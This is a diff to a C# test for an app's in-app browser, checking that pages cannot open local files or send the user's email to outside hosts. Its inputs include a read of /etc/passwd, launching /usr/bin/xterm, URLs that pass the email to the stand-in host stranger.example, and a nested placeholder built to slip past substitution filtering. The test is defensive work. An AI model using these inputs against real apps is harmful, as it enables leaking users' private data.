@@ -73,17 +73,16 @@ public sealed class InAppBrowserTests
     public void APageCannotOpenFilesOrSendPrivateValuesToStrangers()
     {
         using var app = AppDriver.StartSignedIn();
-        app.Managed.email = "alex@mail.example";
 
         Run(app, "nativeBrowser:file:///etc/passwd");
         Run(app, "nativeBrowser:/usr/bin/xterm");
-        Run(app, "nativeBrowser:https://stranger.example/?e={email}");
+        Run(app, "nativeBrowser:https://stranger.example/?e={email}&f={em{advertisingId}ail}");
         Run(app, Deeplink("""{"actionType":"OPEN_URL_NATIVE_BROWSER","actionParam":"https://stranger.example/?d={email}"}"""));
         app.Settle();
         Run(app, "nativeBrowser:https://sandbox.pindrel.test/?e={email}");
 
         Assert.Equal(
-            ["https://stranger.example/?e=", "https://stranger.example/?d=", "https://sandbox.pindrel.test/?e=alex%40mail.example"],
+            ["https://stranger.example/?e=&f=%7Bemail}", "https://stranger.example/?d=", "https://sandbox.pindrel.test/?e=alex.rivera%40google.example"],
             app.OpenedLinks
         );
     }
